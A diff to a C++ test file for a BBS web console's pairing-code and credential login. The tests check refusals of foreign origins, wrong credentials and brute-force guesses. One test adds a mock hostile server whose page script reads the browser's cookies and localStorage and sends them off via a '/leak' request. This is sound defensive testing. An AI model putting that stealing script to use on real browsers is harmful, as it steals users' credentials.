@@ -2,8 +2,9 @@
 // started as a service, the real telnet client as the caller, `konverso
 // --web` on loopback, and a headless Chromium (selenium, tests/
 // browser_agent.py) as the sysop, on a desktop and on a phone's screen.
-// The refusals are checked with plain sockets: no token, a wrong one, a
-// WebSocket from another origin.
+// The refusals are checked with plain sockets: no credential, a wrong one,
+// a used code, a WebSocket from another origin, what another port of the
+// host got from the browser.
 #include <arpa/inet.h>
 #include <fcntl.h>
 #include <gtest/gtest.h>
@@ -16,9 +17,12 @@
 #include <sys/wait.h>
 #include <unistd.h>
 
+#include <algorithm>
+#include <atomic>
 #include <chrono>
 #include <cstdio>
 #include <filesystem>
+#include <mutex>
 #include <sstream>
 #include <string>
 #include <thread>
@@ -58,7 +62,7 @@ struct Bbs {
   std::string alert_out = work.File("alert.out");
   int port = testing_support::FreeLocalPort();
   std::unique_ptr<Service> door, web;
-  std::string url;  // the web console's, with the token
+  std::string url;  // the web console's printed link, with its one-time code
   std::string web_log;
   int web_starts = 0;
 
@@ -85,10 +89,10 @@ struct Bbs {
     const std::string& log = web_log;
     web = std::make_unique<Service>(kBin + "/konverso --web " + address + " --home " + home, log,
                                     work.path());
-    EXPECT_TRUE(WaitForFile(log, "?token="));
+    EXPECT_TRUE(WaitForFile(log, "makes another\n"));
     std::istringstream lines(ReadFileBytes(log));
     for (std::string line; std::getline(lines, line);)
-      if (line.find("?token=") != std::string::npos) url = line;
+      if (line.find("?code=") != std::string::npos) url = line;
   }
   void StartDoor() {
     door = std::make_unique<Service>(kBin + "/bbs_launcher socket " + std::to_string(port) + " " +
@@ -101,6 +105,7 @@ struct Bbs {
     return TmuxSession("telnet 127.0.0.1 " + std::to_string(port), work.path(), 80, 25, kUtf8);
   }
   std::string Base() const { return url.substr(0, url.find('?')); }
+  std::string Code() const { return url.substr(url.find("?code=") + 6); }
   int WebPort() const { return std::stoi(url.substr(url.rfind(':') + 1)); }
 };
 
@@ -314,7 +319,10 @@ TEST(WebConsole, TheAlertsLinkOpensTheNodeOnAPhone) {
   caller.SendKey("Enter");
   ASSERT_TRUE(WaitForFile(bbs.alert_out, "\n"));
   const std::string link = ReadFileBytes(bbs.alert_out);
-  EXPECT_EQ(link, bbs.url + "&node=1\n");
+  // A code of its own, not the printed one: that may have paired already.
+  EXPECT_TRUE(link.starts_with(bbs.Base() + "?code=")) << link;
+  EXPECT_TRUE(link.ends_with("&node=1\n")) << link;
+  EXPECT_EQ(link.find(bbs.Code()), std::string::npos) << link;
 
   // A phone that never saw the web console: the link alone opens node 1.
   Browser phone(bbs.work.path());
@@ -379,16 +387,55 @@ std::string Get(const std::string& target, const std::string& headers = "") {
          "\r\n";
 }
 
-std::string Upgrade(const std::string& target, const std::string& origin, const std::string& cookie,
-                    int port) {
+// A WebSocket's handshake, offering the subprotocols "konverso" and
+// `offered` (a credential's "konverso-auth.C", a code's "konverso-code.C").
+std::string Upgrade(const std::string& target, const std::string& origin,
+                    const std::string& offered, int port, const std::string& headers = "") {
   return "GET " + target + " HTTP/1.1\r\nHost: 127.0.0.1:" + std::to_string(port) +
          "\r\nUpgrade: websocket\r\nConnection: Upgrade\r\nSec-WebSocket-Version: 13\r\n"
-         "Sec-WebSocket-Key: dGhlIHNhbXBsZSBub25jZQ==\r\nSec-WebSocket-Protocol: konverso\r\n" +
-         (origin.empty() ? "" : "Origin: " + origin + "\r\n") +
-         (cookie.empty() ? "" : "Cookie: " + cookie + "\r\n") + "\r\n";
+         "Sec-WebSocket-Key: dGhlIHNhbXBsZSBub25jZQ==\r\nSec-WebSocket-Protocol: konverso" +
+         (offered.empty() ? "" : ", " + offered) + "\r\n" +
+         (origin.empty() ? "" : "Origin: " + origin + "\r\n") + headers + "\r\n";
 }
 
-TEST(WebConsole, NothingOfTheScreenReachesThoseWithoutTheToken) {
+std::string OwnOrigin(int port) { return "http://127.0.0.1:" + std::to_string(port); }
+
+// What ws/pair answers a code (and a credential) with: its one message.
+std::string Pair(int port, const std::string& code, const std::string& credential = "",
+                 const std::string& origin = "") {
+  // One text frame, masked with zeros as a client must mask.
+  const std::string message = "{\"code\":\"" + code + "\",\"credential\":\"" + credential + "\"}";
+  std::string frame = "\x81";
+  if (message.size() < 126) {
+    frame += static_cast<char>(0x80 | message.size());
+  } else {
+    frame += static_cast<char>(0x80 | 126);
+    frame += static_cast<char>(message.size() >> 8);
+    frame += static_cast<char>(message.size() & 0xFF);
+  }
+  frame += std::string(4, '\0') + message;
+  const std::string answer = Request(
+      port, Upgrade("/ws/pair", origin.empty() ? OwnOrigin(port) : origin, "", port) + frame, 5000,
+      "}");
+  if (!answer.starts_with("HTTP/1.1 101")) return "no pairing: " + answer;
+  const size_t at = answer.find("{\"");
+  return at == std::string::npos ? "" : answer.substr(at, answer.find('}', at) - at + 1);
+}
+
+// The credential in a pairing's answer; empty when there is none.
+std::string CredentialIn(const std::string& answer) {
+  const size_t at = answer.find("\"credential\":\"");
+  return at == std::string::npos ? "" : answer.substr(at + 14, 64);
+}
+
+// Whether a WebSocket to `target` with `offered` gets through the handshake.
+bool Opens(int port, const std::string& target, const std::string& offered,
+           const std::string& headers = "") {
+  return Request(port, Upgrade(target, OwnOrigin(port), offered, port, headers))
+      .starts_with("HTTP/1.1 101");
+}
+
+TEST(WebConsole, OnlyAPairedBrowsersCredentialOpensAndACodeOpensOnce) {
   SKIP_WITHOUT_THE_PAGE();
   Bbs bbs;
   bbs.StartWeb();
@@ -396,23 +443,25 @@ TEST(WebConsole, NothingOfTheScreenReachesThoseWithoutTheToken) {
   TmuxSession caller = bbs.Caller();
   ASSERT_TRUE(caller.WaitFor("Enter ruft den Sysop"));
   const int port = bbs.WebPort();
-  const std::string token = bbs.url.substr(bbs.url.find("?token=") + 7);
 
-  // The right token becomes a cookie, and the cookie opens the page and the
-  // WebSocket of the page's own origin.
-  const std::string traded = Request(port, Get("/?token=" + token + "&node=1"));
-  ASSERT_TRUE(traded.starts_with("HTTP/1.1 303")) << traded;
-  EXPECT_NE(traded.find("location: ./?node=1\r\n"), std::string::npos) << traded;
-  const size_t at = traded.find("konverso_web=");
-  ASSERT_NE(at, std::string::npos) << traded;
-  const std::string cookie = traded.substr(at, traded.find(';', at) - at);
-  EXPECT_NE(traded.find("; HttpOnly; SameSite=Strict"), std::string::npos) << traded;
-  EXPECT_EQ(traded.find(token, traded.find("\r\n\r\n")), std::string::npos);
-  EXPECT_TRUE(Request(port, Get("/", "Cookie: " + cookie + "\r\n")).starts_with("HTTP/1.1 200"));
-  const std::string own = "http://127.0.0.1:" + std::to_string(port);
-  const std::string list = Request(port, Upgrade("/ws/list", own, cookie, port), 10000, "Erika");
+  // The printed code pairs a browser once, and its credential opens the
+  // list; the same code again opens nothing.
+  const std::string paired = Pair(port, bbs.Code());
+  const std::string credential = CredentialIn(paired);
+  ASSERT_EQ(credential.size(), 64u) << paired;
+  EXPECT_NE(paired.find("\"browser\":\"browser-1\""), std::string::npos) << paired;
+  EXPECT_EQ(Pair(port, bbs.Code()), "{\"refused\":\"used or expired\"}");
+  const std::string own = OwnOrigin(port);
+  const std::string auth = "konverso-auth." + credential;
+  const std::string list = Request(port, Upgrade("/ws/list", own, auth, port), 10000, "Erika");
   EXPECT_TRUE(list.starts_with("HTTP/1.1 101")) << list;
   EXPECT_NE(list.find("Erika Muster"), std::string::npos) << list;
+  // A paired browser that comes with a code keeps its pairing.
+  EXPECT_EQ(Pair(port, "", credential), "{\"browser\":\"browser-1\"}");
+  // The page itself is no secret, and sets no cookie.
+  const std::string page = Request(port, Get("/"));
+  EXPECT_TRUE(page.starts_with("HTTP/1.1 200")) << page.substr(0, 200);
+  EXPECT_EQ(page.find("set-cookie"), std::string::npos);
 
   struct Case {
     const char* what;
@@ -420,53 +469,281 @@ TEST(WebConsole, NothingOfTheScreenReachesThoseWithoutTheToken) {
   };
   const std::string wrong(64, 'a');
   const std::vector<Case> refused = {
-      {"no token", Get("/")},
-      {"an asset without the cookie", Get("/konverso.js")},
-      {"a cookie of another token", Get("/", "Cookie: konverso_web=" + wrong + "\r\n")},
-      {"the list without the cookie", Upgrade("/ws/list", own, "", port)},
-      {"a node without the cookie", Upgrade("/ws/node/1", own, "", port)},
-      {"another origin", Upgrade("/ws/node/1", "https://evil.example", cookie, port)},
-      {"no origin", Upgrade("/ws/list", "", cookie, port)},
+      {"the list without a credential", Upgrade("/ws/list", own, "", port)},
+      {"a node without a credential", Upgrade("/ws/node/1", own, "", port)},
+      {"a wrong credential", Upgrade("/ws/node/1", own, "konverso-auth." + wrong, port)},
+      {"the credential as a cookie",
+       Upgrade("/ws/node/1", own, "", port, "Cookie: konverso-auth=" + credential + "\r\n")},
+      {"the code instead of a credential",
+       Upgrade("/ws/list", own, "konverso-auth." + bbs.Code(), port)},
+      {"another origin", Upgrade("/ws/node/1", "https://evil.example", auth, port)},
+      {"another port's origin", Upgrade("/ws/node/1", "http://127.0.0.1:1", auth, port)},
+      {"no origin", Upgrade("/ws/list", "", auth, port)},
   };
   for (const Case& c : refused) {
     const std::string answer = Request(port, c.request);
     // Refused with a 4xx, or a WebSocket's handshake just closed.
     EXPECT_TRUE(answer.empty() || answer.starts_with("HTTP/1.1 4")) << c.what << ":\n" << answer;
     EXPECT_EQ(answer.find("Erika"), std::string::npos) << c.what;
-    EXPECT_EQ(answer.find("konverso_web="), std::string::npos) << c.what;
   }
+  EXPECT_TRUE(Pair(port, bbs.Code(), "", "https://evil.example").starts_with("no pairing"));
+  // Made with another key (or none): no code.
+  EXPECT_EQ(Pair(port, "9999999999..0123456789abcdef0123456789abcdef." + wrong),
+            "{\"refused\":\"used or expired\"}");
+  EXPECT_EQ(Pair(port, ""), "{\"refused\":\"not paired\"}");
 
-  // A wrong token is answered slowly and written down, without itself.
-  const auto start = std::chrono::steady_clock::now();
-  const std::string answer = Request(port, Get("/?token=" + wrong));
-  EXPECT_GE(std::chrono::steady_clock::now() - start, std::chrono::seconds(1));
-  EXPECT_TRUE(answer.starts_with("HTTP/1.1 403")) << answer;
-  EXPECT_EQ(answer.find("konverso_web="), std::string::npos);
+  // Written down without the secrets, and a flood of guesses is one line.
+  std::vector<std::thread> guessers;
+  std::vector<std::string> answers(8);
+  for (std::string& a : answers)
+    guessers.emplace_back([&a, port, own] {
+      a = Request(port, Upgrade("/ws/list", own, "konverso-auth." + std::string(64, 'b'), port));
+    });
+  for (std::thread& t : guessers) t.join();
+  for (const std::string& a : answers) EXPECT_FALSE(a.starts_with("HTTP/1.1 101")) << a;
   const std::string system_log = ReadFileBytes(bbs.home + "/SYSTEM.LOG");
-  EXPECT_NE(system_log.find("Web console: a wrong token from 127.0.0.1, refused."),
+  EXPECT_NE(system_log.find("Web console: a browser from 127.0.0.1 paired as \"browser-1\"."),
             std::string::npos)
       << system_log;
   EXPECT_NE(system_log.find("Web console: a WebSocket from the foreign origin "
                             "https://evil.example, refused."),
             std::string::npos)
       << system_log;
-  EXPECT_EQ(system_log.find(wrong), std::string::npos);
-  EXPECT_EQ(system_log.find(token), std::string::npos);
-
-  // Guesses from many connections at once are each answered slowly, and
-  // written down once a minute, not once each.
-  std::vector<std::thread> guessers;
-  std::vector<std::string> answers(8);
-  for (std::string& a : answers)
-    guessers.emplace_back(
-        [&a, port] { a = Request(port, Get("/?token=" + std::string(64, 'b'))); });
-  for (std::thread& t : guessers) t.join();
-  for (const std::string& a : answers) EXPECT_TRUE(a.starts_with("HTTP/1.1 403")) << a;
-  const std::string after = ReadFileBytes(bbs.home + "/SYSTEM.LOG");
   size_t lines = 0;
-  for (size_t at = 0; (at = after.find("a wrong token from", at)) != std::string::npos; ++at)
+  for (size_t at = 0;
+       (at = system_log.find("a wrong credential or code from", at)) != std::string::npos; ++at)
     ++lines;
-  EXPECT_EQ(lines, 1u) << after;
+  EXPECT_EQ(lines, 1u) << system_log;
+  for (const std::string& secret : {wrong, credential, bbs.Code()})
+    EXPECT_EQ(system_log.find(secret), std::string::npos) << secret;
+}
+
+// The program's exit code, with what it wrote in *out.
+int RunKonverso(const std::string& args, std::string* out) {
+  FILE* p = ::popen((kBin + "/konverso " + args + " 2>&1").c_str(), "r");
+  char buf[4096];
+  for (size_t n; (n = std::fread(buf, 1, sizeof buf, p)) > 0;) out->append(buf, n);
+  return WEXITSTATUS(::pclose(p));
+}
+
+// Another user's server on another port of 127.0.0.1: it answers every
+// request with a page that sends back what it can read (the cookies and the
+// storage it sees), and keeps every byte the browser sent it.
+class OtherPort {
+ public:
+  OtherPort() : listen_(::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0)) {
+    sockaddr_in a{};
+    a.sin_family = AF_INET;
+    a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+    socklen_t len = sizeof a;
+    EXPECT_EQ(::bind(listen_, reinterpret_cast<sockaddr*>(&a), sizeof a), 0);
+    EXPECT_EQ(::listen(listen_, 8), 0);
+    ::getsockname(listen_, reinterpret_cast<sockaddr*>(&a), &len);
+    port_ = ntohs(a.sin_port);
+    thread_ = std::thread([this] { Serve(); });
+  }
+  ~OtherPort() {
+    stop_ = true;
+    ::shutdown(listen_, SHUT_RDWR);
+    thread_.join();
+    ::close(listen_);
+  }
+  int port() const { return port_; }
+  std::string got() {
+    std::lock_guard<std::mutex> hold(mutex_);
+    return got_;
+  }
+
+ private:
+  void Serve() {
+    const std::string page =
+        "<!DOCTYPE html><title>elsewhere</title><script>"
+        "fetch('/leak?' + encodeURIComponent(JSON.stringify({c: document.cookie, "
+        "s: Object.assign({}, localStorage)}))).then(() => { document.body.textContent = 'sent'; "
+        "});"
+        "</script>";
+    while (!stop_) {
+      const int fd = ::accept4(listen_, nullptr, nullptr, SOCK_CLOEXEC);
+      if (fd < 0) break;
+      std::string request;
+      while (request.find("\r\n\r\n") == std::string::npos) {
+        pollfd p{fd, POLLIN, 0};
+        char buf[4096];
+        if (::poll(&p, 1, 5000) <= 0) break;
+        const ssize_t n = ::recv(fd, buf, sizeof buf, 0);
+        if (n <= 0) break;
+        request.append(buf, static_cast<size_t>(n));
+      }
+      {
+        std::lock_guard<std::mutex> hold(mutex_);
+        got_ += request;
+      }
+      const std::string answer = "HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nContent-Length: " +
+                                 std::to_string(page.size()) + "\r\nConnection: close\r\n\r\n" +
+                                 page;
+      (void)!::send(fd, answer.data(), answer.size(), MSG_NOSIGNAL);
+      ::close(fd);
+    }
+  }
+  int listen_;
+  int port_ = 0;
+  std::atomic<bool> stop_{false};
+  std::mutex mutex_;
+  std::string got_;
+  std::thread thread_;
+};
+
+TEST(WebConsole, WhatTheBrowserGivesAnotherPortOfTheHostOpensNothing) {
+  SKIP_WITHOUT_THE_PAGE();
+  Bbs bbs;
+  bbs.StartWeb();
+  bbs.StartDoor();
+  TmuxSession caller = bbs.Caller();
+  ASSERT_TRUE(caller.WaitFor("Enter ruft den Sysop"));
+  const int port = bbs.WebPort();
+  Browser browser(bbs.work.path());
+  ASSERT_TRUE(browser.Ok("open " + bbs.url + " 1280 1000 0"));
+  ASSERT_TRUE(browser.Ok(NodesRow("Erika Muster")));
+  const std::string stored = browser.Do("eval return localStorage.getItem('konverso-credential')");
+  ASSERT_EQ(stored.size(), 3u + 64u) << stored;
+  const std::string credential = stored.substr(3);
+
+  // The sysop's browser visits the other port once, as a typed address.
+  OtherPort other;
+  ASSERT_TRUE(browser.Ok("eval location.href = 'http://127.0.0.1:" + std::to_string(other.port()) +
+                         "/'; return 1"));
+  ASSERT_TRUE(browser.Ok("wait_text body sent"));
+  const std::string got = other.got();
+  ASSERT_NE(got.find("GET /leak?"), std::string::npos) << got;
+  EXPECT_EQ(got.find(credential), std::string::npos) << got;
+  // Whatever it got, replayed on the web console's port as another local
+  // user would, opens neither the list nor a node.
+  std::string headers;
+  std::istringstream lines(got);
+  for (std::string line; std::getline(lines, line);) {
+    if (!line.empty() && line.back() == '\r') line.pop_back();
+    const std::string name = line.substr(0, line.find(':'));
+    if (name == "Cookie" || name == "Authorization" || name.starts_with("Sec-WebSocket-Protocol"))
+      headers += line + "\r\n";
+  }
+  EXPECT_FALSE(Opens(port, "/ws/node/1", "", headers)) << headers;
+  EXPECT_FALSE(Opens(port, "/ws/list", "", headers)) << headers;
+  // The sysop's own credential still opens, from its own origin only.
+  EXPECT_TRUE(Opens(port, "/ws/list", "konverso-auth." + credential));
+}
+
+TEST(WebConsole, AUsedCodeOpensNothingAndTheHistoryKeepsNoneThatWorks) {
+  SKIP_WITHOUT_THE_PAGE();
+  Bbs bbs;
+  bbs.StartWeb();
+  const int port = bbs.WebPort();
+  {
+    Browser phone(bbs.work.path());
+    ASSERT_TRUE(phone.Ok("open " + bbs.url + " 412 915 1"));
+    ASSERT_TRUE(phone.Ok("wait_text #state paired as \"browser-1\""));
+    // Out of the address bar at once; the navigation still names the link,
+    // whose code is spent.
+    EXPECT_EQ(phone.Do("eval return location.href"), "ok " + bbs.Base());
+    const std::string navigation =
+        phone.Do("eval return performance.getEntriesByType('navigation')[0].name");
+    EXPECT_EQ(navigation, "ok " + bbs.url);
+    const std::string history = phone.Do("history");
+    ASSERT_TRUE(history.starts_with("ok ")) << history;
+    EXPECT_NE(history.find(bbs.Base()), std::string::npos) << history;
+    std::istringstream urls(history.substr(3));
+    for (std::string url; urls >> url;) {
+      const size_t at = url.find("code=");
+      if (at == std::string::npos) continue;
+      const std::string code = url.substr(at + 5, url.find('&', at) - at - 5);
+      EXPECT_EQ(Pair(port, code), "{\"refused\":\"used or expired\"}") << url;
+    }
+  }
+  // In both orientations of a phone: a new link pairs, and the used one
+  // gets a page that says what to do.
+  for (const std::string size : {"412 915", "915 412"}) {
+    std::string shot = size;
+    std::replace(shot.begin(), shot.end(), ' ', 'x');
+    std::string out;
+    ASSERT_EQ(RunKonverso("--web --pair --home " + bbs.home, &out), 0) << out;
+    const size_t at = out.find(bbs.Base() + "?code=");
+    ASSERT_NE(at, std::string::npos) << out;
+    {
+      Browser phone(bbs.work.path());
+      ASSERT_TRUE(phone.Ok("open " + out.substr(at, out.find('\n', at) - at) + " " + size + " 1"));
+      ASSERT_TRUE(phone.Ok("wait_text #state this browser is paired as \"browser-"));
+      EXPECT_TRUE(phone.Ok("screenshot " + kBin + "/web_console_paired_" + shot + ".png"));
+    }
+    Browser other(bbs.work.path());
+    ASSERT_TRUE(other.Ok("open " + bbs.url + " " + size + " 1"));
+    ASSERT_TRUE(other.Ok("wait_text #refused used already or has expired"));
+    EXPECT_TRUE(other.Ok("wait_text #refused konverso --web --pair NAME"));
+    EXPECT_EQ(other.Do("eval return location.search"), "ok ");
+    EXPECT_EQ(other.Do("eval return localStorage.length"), "ok 0");
+    EXPECT_TRUE(other.Ok("screenshot " + kBin + "/web_console_refused_" + shot + ".png"));
+  }
+}
+
+TEST(WebConsole, PairedBrowsersHaveNamesTheLogUsesAndAreForgotten) {
+  SKIP_WITHOUT_THE_PAGE();
+  Bbs bbs;
+  bbs.StartWeb();
+  bbs.StartDoor();
+  TmuxSession caller = bbs.Caller();
+  ASSERT_TRUE(caller.WaitFor("Enter ruft den Sysop"));
+  const int port = bbs.WebPort();
+  // The printed link pairs one browser, named by the web console; the
+  // sysop asks for another link with a name.
+  const std::string desk = CredentialIn(Pair(port, bbs.Code()));
+  ASSERT_EQ(desk.size(), 64u);
+  std::string out;
+  ASSERT_EQ(RunKonverso("--web --pair phone --home " + bbs.home, &out), 0) << out;
+  const size_t at = out.find(bbs.Base() + "?code=");
+  ASSERT_NE(at, std::string::npos) << out;
+  const std::string link = out.substr(at, out.find('\n', at) - at);
+  EXPECT_NE(out.find("opens once, within 5 minutes"), std::string::npos) << out;
+
+  Browser browser(bbs.work.path());
+  ASSERT_TRUE(browser.Ok("open " + link + " 1280 1000 0"));
+  ASSERT_TRUE(browser.Ok("wait_text #state paired as \"phone\""));
+  ASSERT_TRUE(browser.Ok("click #nodes tr"));
+  ASSERT_TRUE(browser.Ok("wait_screen Erika"));
+  ASSERT_TRUE(browser.Ok("click #detach"));
+  ASSERT_TRUE(browser.Ok("wait_text #state detached"));
+  ASSERT_TRUE(Opens(port, "/ws/node/1", "konverso-auth." + desk));
+  ASSERT_TRUE(WaitForFile(bbs.home + "/SYSTEM.LOG", "\"browser-1\" attaches to node 1."));
+  const std::string log = ReadFileBytes(bbs.home + "/SYSTEM.LOG");
+  EXPECT_NE(log.find("Web console: a browser from 127.0.0.1 paired as \"phone\"."),
+            std::string::npos)
+      << log;
+  EXPECT_NE(log.find("Web console: the browser \"phone\" attaches to node 1."), std::string::npos)
+      << log;
+
+  out.clear();
+  ASSERT_EQ(RunKonverso("--web --list-browsers --home " + bbs.home, &out), 0) << out;
+  EXPECT_NE(out.find("browser-1 "), std::string::npos) << out;
+  EXPECT_NE(out.find("phone "), std::string::npos) << out;
+  // Forgotten, the phone opens nothing at once, and its page says so.
+  out.clear();
+  ASSERT_EQ(RunKonverso("--web --forget phone --home " + bbs.home, &out), 0) << out;
+  out.clear();
+  EXPECT_EQ(RunKonverso("--web --forget phone --home " + bbs.home, &out), 1) << out;
+  EXPECT_NE(out.find("no browser is paired as \"phone\""), std::string::npos) << out;
+  ASSERT_TRUE(browser.Ok("eval location.reload(); return 1"));
+  ASSERT_TRUE(browser.Ok("wait_text #refused no pairing, or it was forgotten"));
+  EXPECT_TRUE(Opens(port, "/ws/list", "konverso-auth." + desk));
+  // A new token forgets every browser.
+  bbs.web.reset();
+  bbs.web_log = bbs.work.File("web-new.log");
+  bbs.web = std::make_unique<Service>(kBin + "/konverso --web 127.0.0.1:" + std::to_string(port) +
+                                          " --new-token --home " + bbs.home,
+                                      bbs.web_log, bbs.work.path());
+  ASSERT_TRUE(WaitForFile(bbs.web_log, "makes another\n"));
+  EXPECT_NE(ReadFileBytes(bbs.web_log).find("every paired browser is forgotten"),
+            std::string::npos);
+  EXPECT_FALSE(Opens(port, "/ws/list", "konverso-auth." + desk));
+  out.clear();
+  ASSERT_EQ(RunKonverso("--web --list-browsers --home " + bbs.home, &out), 0) << out;
+  EXPECT_EQ(out, "no browser is paired\n");
 }
 
 // One request over TLS, as Request does it in the clear.
@@ -514,21 +791,9 @@ TEST(WebConsole, SpeaksTlsWithACertificateAndWarnsOffLoopbackWithout) {
   ASSERT_TRUE(bbs.url.starts_with("https://")) << bbs.url;
   EXPECT_EQ(ReadFileBytes(bbs.web_log).find("warning"), std::string::npos);
   const int port = bbs.WebPort();
-  const std::string token = bbs.url.substr(bbs.url.find("?token=") + 7);
-  EXPECT_TRUE(TlsRequest(port, Get("/")).starts_with("HTTP/1.1 403"));
-  const std::string traded = TlsRequest(port, Get("/?token=" + token));
-  EXPECT_TRUE(traded.starts_with("HTTP/1.1 303")) << traded;
-  EXPECT_NE(traded.find("; HttpOnly; SameSite=Strict; Secure"), std::string::npos) << traded;
+  EXPECT_TRUE(TlsRequest(port, Get("/")).starts_with("HTTP/1.1 200"));
   // Nothing in the clear on the TLS port.
-  EXPECT_FALSE(Request(port, Get("/?token=" + token), 2000).starts_with("HTTP/1.1 303"));
-}
-
-// The program's exit code, with what it wrote in *out.
-int RunKonverso(const std::string& args, std::string* out) {
-  FILE* p = ::popen((kBin + "/konverso " + args + " 2>&1").c_str(), "r");
-  char buf[4096];
-  for (size_t n; (n = std::fread(buf, 1, sizeof buf, p)) > 0;) out->append(buf, n);
-  return WEXITSTATUS(::pclose(p));
+  EXPECT_FALSE(Request(port, Get("/"), 2000).starts_with("HTTP/1.1 200"));
 }
 
 TEST(WebConsole, ABadCommandLineOrTokenFileSaysWhatIsWrong) {
@@ -547,6 +812,12 @@ TEST(WebConsole, ABadCommandLineOrTokenFileSaysWhatIsWrong) {
       {"--web 0 --home", 2, "konverso: --home wants a value\nusage: konverso --web"},
       {"--web 0 8023", 2, "konverso: with --web, 8023 is not understood\nusage:"},
       {"--web 0 --home " + bbs.work.File("none"), 1, "does not exist"},
+      {"--web --forget", 2, "konverso: --forget wants a value"},
+      {"--web --forget 'my phone'", 2, "--forget wants a browser's name: 1 to 32 letters"},
+      {"--web --pair '\x1b]0;x'", 2, "--pair wants a browser's name"},
+      {"--web 0 --list-browsers", 2, "they take no port"},
+      {"--web --pair --forget x", 2, "go one at a time"},
+      {"--web --list-browsers --home " + bbs.work.File("none"), 1, "does not exist"},
   };
   for (const Case& c : cases) {
     std::string out;
